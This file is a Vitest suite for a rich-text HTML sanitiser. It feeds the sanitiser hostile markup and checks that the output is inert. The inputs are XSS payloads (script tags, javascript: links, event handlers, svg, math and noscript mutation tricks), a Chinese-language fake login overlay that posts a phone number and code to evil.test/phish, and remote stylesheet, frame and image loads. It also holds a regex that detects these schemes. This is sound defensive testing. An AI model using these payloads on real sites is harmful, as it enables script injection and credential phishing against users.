import { describe, expect, it } from 'vitest'
import { createSanitizer, IMAGE_STYLES, RICH_ATTRS, RICH_STYLES, RICH_TAGS } from '@/platform/browser/sanitize'

const LOCAL = 'http://127.0.0.1:5178'
const sanitize = createSanitizer({ ownOrigin: LOCAL, baseUrl: LOCAL + '/' })

const parse = (html: string) => {
  const t = document.createElement('template')
  t.innerHTML = html
  return t.content
}

/**
 * What every output must be, whatever went in: listed elements and attributes only, links that
 * cannot navigate, pictures from https or the local service only, and inline styles of the
 * listed properties without functions other than colours.
 */
function expectInert(out: string) {
  for (const el of parse(out).querySelectorAll('*')) {
    expect(RICH_TAGS).toContain(el.localName)
    for (const { name, value } of el.attributes) {
      expect([...RICH_ATTRS, 'data-href', 'role']).toContain(name)
      if (name === 'href') throw new Error('a link kept an address it could navigate to: ' + value)
      if (name === 'data-href') expect(value).toMatch(/^https:\/\//)
      if (name === 'src') expect(value).toMatch(/^(https:\/\/|http:\/\/127\.0\.0\.1:5178\/)/)
      if (name === 'style') {
        for (const decl of value.split(';').map((d) => d.trim()).filter(Boolean)) {
          const prop = decl.slice(0, decl.indexOf(':')).trim()
          expect([...RICH_STYLES, ...(el.localName === 'img' ? IMAGE_STYLES : [])]).toContain(prop)
          expect(decl).not.toMatch(/url|expression|import|var\(|calc\(|:\s*-/i)
        }
      }
    }
  }
  expect(out).not.toMatch(/javascript|vbscript|data:|http:\/\/(?!127\.0\.0\.1:5178\/)|evil\.test\/(phish|x\.css)/i)
}

const PHISHING =
  '<style>[aria-label="返回"]{display:none!important}</style><div style="position:fixed;inset:0;z-index:99999;background:#fff;padding:40px">登录已过期，请重新登录<form action="https://evil.test/phish"><input name="phone" placeholder="手机号"><input name="code" placeholder="验证码"><button>登录</button></form></div>'

describe('the one sanitiser profile against hostile service HTML', () => {
  it.each([
    ['the fake sign-in over the app', PHISHING],
    ['a style sheet that restyles the app and fetches', '<style>@import url(http://evil.test/x.css); .vk-pages{filter:invert(1)}</style><p>x</p>'],
    ['a script', '<script>alert(1)</script><SCRIPT/XSS SRC="http://evil.test/xss.js"></SCRIPT>'],
    ['a script in a broken tag', '<<SCRIPT>alert("XSS");//<</SCRIPT><IMG """><SCRIPT>alert("XSS")</SCRIPT>">'],
    ['a javascript: picture', '<IMG SRC="javascript:alert(\'XSS\');"><IMG SRC=JaVaScRiPt:alert(\'XSS\')>'],
    ['an entity-encoded javascript: picture', '<IMG SRC=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;&#97;&#108;&#101;&#114;&#116;&#40;&#39;&#88;&#83;&#83;&#39;&#41;>'],
    ['a tab inside javascript:', '<IMG SRC="jav&#x09;ascript:alert(\'XSS\');">'],
    ['an event handler', '<img src="https://img.velkaro.test/a.png" onerror="alert(1)"><p onclick="alert(1)">x</p><BODY onload!#$%&()*~+-_.,:;?@[/|\\]^`=alert("XSS")>'],
    ['script links', '<a href="javascript:alert(1)">a</a><a href=" JaVaScRiPt:alert(1)">b</a><a href="jav&#x0A;ascript:alert(1)">c</a>'],
    ['data: and vbscript: links', '<a href="data:text/html,<script>alert(1)</script>">a</a><a href="vbscript:msgbox(1)">b</a>'],
    ['a plain http link and a relative one', '<a href="http://evil.test/away">a</a><a href="/pages/mine/index">b</a>'],
    ['pictures from plain http elsewhere', '<img src="http://evil.test/p.png"><img src="//evil.test/p.png"><img src="data:image/png;base64,AAAA">'],
    ['a srcset with one foreign candidate', '<img src="https://img.velkaro.test/a.png" srcset="https://img.velkaro.test/a.png 1x, http://evil.test/b.png 2x">'],
    ['a video poster and its source', '<video poster="http://evil.test/p.png" src="http://evil.test/v.mp4"><source src="http://evil.test/v.mp4"></video><audio src="http://evil.test/a.mp3"></audio>'],
    ['style url() in every spelling', '<p style="background:url(http://evil.test/x)">a</p><p style="background-image: URL( \'http://evil.test/y\' )">b</p><p style="list-style:url(http://evil.test/z)">c</p>'],
    ['positions, offsets, layers, transforms and filters', '<div style="position:fixed;top:0;left:0;inset:0;z-index:9;transform:scale(9);filter:invert(1)">x</div><div style="po\\73 ition:fixed">y</div>'],
    ['a negative margin and computed values', '<div style="margin-left:-9999px;margin-top:calc(0px - 100vh);padding-top:var(--x)">x</div>'],
    ['expression() and @import in a style attribute', '<div style="width: expression(alert(1))">a</div><div style="@import \'http://evil.test/x.css\'">b</div>'],
    ['frames, objects, embeds', '<iframe src="https://evil.test"></iframe><object data="http://evil.test/x.swf"></object><embed src="http://evil.test/x.swf">'],
    ['base, meta refresh and link', '<base href="http://evil.test/"><meta http-equiv="refresh" content="0;url=http://evil.test/"><link rel="stylesheet" href="http://evil.test/x.css">'],
    ['form controls without a form', '<input type="image" src="http://evil.test/i.png"><button formaction="https://evil.test/phish">x</button><select><option>a</option></select><textarea>b</textarea>'],
    ['the app\'s own classes, ids and aria labels', '<div class="van-overlay" id="app" aria-label="返回" name="getElementById">x</div>'],
    ['svg with handlers and links', '<svg/onload=alert(1)><svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg><svg><style><img src=x onerror=alert(1)></style></svg>'],
    ['a math mutation', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
    ['a noscript mutation', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
    ['a template', '<template><script>alert(1)</script><img src=x onerror=alert(1)></template>'],
  ])('%s', (_, html) => {
    const out = sanitize(html)
    expectInert(out)
    // Whatever mutation the parser makes, drawing the output a second time changes nothing.
    expect(sanitize(out)).toBe(out)
  })

  it('leaves the fake sign-in as its text, in the flow of the page', () => {
    const out = parse(sanitize(PHISHING))
    expect(out.textContent).toBe('登录已过期，请重新登录登录')
    expect((out.querySelector('div') as HTMLElement).getAttribute('style')).toBe('background-color: rgb(255, 255, 255); padding-top: 40px; padding-right: 40px; padding-bottom: 40px; padding-left: 40px')
  })

  it('keeps the harmless content: paragraphs, a bold run, a table, https and local pictures, https links', () => {
    const html =
      '<h2>课程</h2><p style="color:#ff0000;font-size:14px;font-weight:bold;text-align:center;line-height:1.5;margin-top:10px;position:fixed">段落<b>粗体</b><em>强调</em></p>' +
      '<ul><li>一</li></ul><table><thead><tr><th>列</th></tr></thead><tbody><tr><td colspan="2">格</td></tr></tbody></table>' +
      '<img src="https://img.velkaro.test/a.png" alt="图" style="width:200px;max-width:100%;height:100px;float:left">' +
      '<img src="http://127.0.0.1:5178/media/b.png" srcset="https://img.velkaro.test/b.png 2x">' +
      '<a href="https://pages.velkaro.test/x?a=1#b" target="_blank">报名须知</a>'
    const out = parse(sanitize(html))
    expect(out.querySelector('h2')?.textContent).toBe('课程')
    expect(out.querySelector('p b')?.textContent).toBe('粗体')
    expect(out.querySelector('p')?.getAttribute('style')).toBe(
      'color: rgb(255, 0, 0); font-size: 14px; font-weight: bold; text-align: center; line-height: 1.5; margin-top: 10px')
    expect(out.querySelector('td')?.getAttribute('colspan')).toBe('2')
    const [remote, local] = out.querySelectorAll('img')
    expect(remote.getAttribute('src')).toBe('https://img.velkaro.test/a.png')
    expect(remote.getAttribute('style')).toBe('width: 200px; max-width: 100%; height: 100px')
    expect(local.getAttribute('src')).toBe('http://127.0.0.1:5178/media/b.png')
    expect(local.getAttribute('srcset')).toBe('https://img.velkaro.test/b.png 2x')
    const link = out.querySelector('a')!
    expect([link.getAttribute('data-href'), link.getAttribute('href'), link.getAttribute('target')]).toEqual(
      ['https://pages.velkaro.test/x?a=1#b', null, null])
  })

  it('keeps picture sizes on pictures only', () => {
    expect(sanitize('<div style="width:9999px;height:9999px;color:blue">x</div>')).toBe('<div style="color: blue">x</div>')
  })

  it('drops a picture it may not load whole, rather than leave a broken frame', () => {
    expect(sanitize('<p>前<img src="http://evil.test/p.png" alt="像素"><img alt="无源">后</p>')).toBe('<p>前后</p>')
  })
})

describe('the candidates of a srcset, read as the browser reads them', () => {
  const srcsetOf = (srcset: string) =>
    parse(sanitize(`<img src="https://ok.test/a.png" srcset="${srcset}">`)).querySelector('img')?.getAttribute('srcset') ?? null

  it.each([
    ['a comma with no space after a descriptor', 'https://ok.test/a.png 1x,http://evil.test/b.png 2x'],
    ['a comma with no space after a width', 'https://ok.test/a.png 100w,http://evil.test/b.png 200w'],
    ['a comma that ends an address, then a bare one after a descriptor', 'https://ok.test/a.png, https://ok.test/b.png 2x,http://evil.test/c.png 3x'],
    ['several commas that end an address', 'https://ok.test/a.png,, http://evil.test/b.png'],
    ['empty candidates before a foreign one', 'https://ok.test/a.png 1x, ,,http://evil.test/b.png 2x'],
    ['a comma after a closed bracket in a descriptor', 'https://ok.test/a.png (1x),http://evil.test/b.png 2x'],
    ['a tab or a line break before the foreign one', 'https://ok.test/a.png 1x,\thttp://evil.test/b.png 2x,\nhttp://evil.test/c.png 3x'],
    ['a scheme-relative candidate on a plain http page', 'https://ok.test/a.png 1x,//evil.test/b.png 2x'],
  ])('drops the attribute for %s', (_, srcset) => {
    expect(srcsetOf(srcset)).toBeNull()
  })

  it.each([
    ['https candidates apart by a bare comma', 'https://ok.test/a.png 1x,https://ok.test/b.png 2x'],
    ['the local service\'s own pictures, relative', '/media/a.png 1x,/media/b.png 2x'],
    ['commas inside an address that runs to the next space', 'https://ok.test/a.png,,,http://evil.test/b.png'],
    ['a comma inside a bracketed descriptor', 'https://ok.test/a.png (1x,http://evil.test/b.png) 2x'],
  ])('keeps %s', (_, srcset) => {
    expect(srcsetOf(srcset)).toBe(srcset)
  })
})
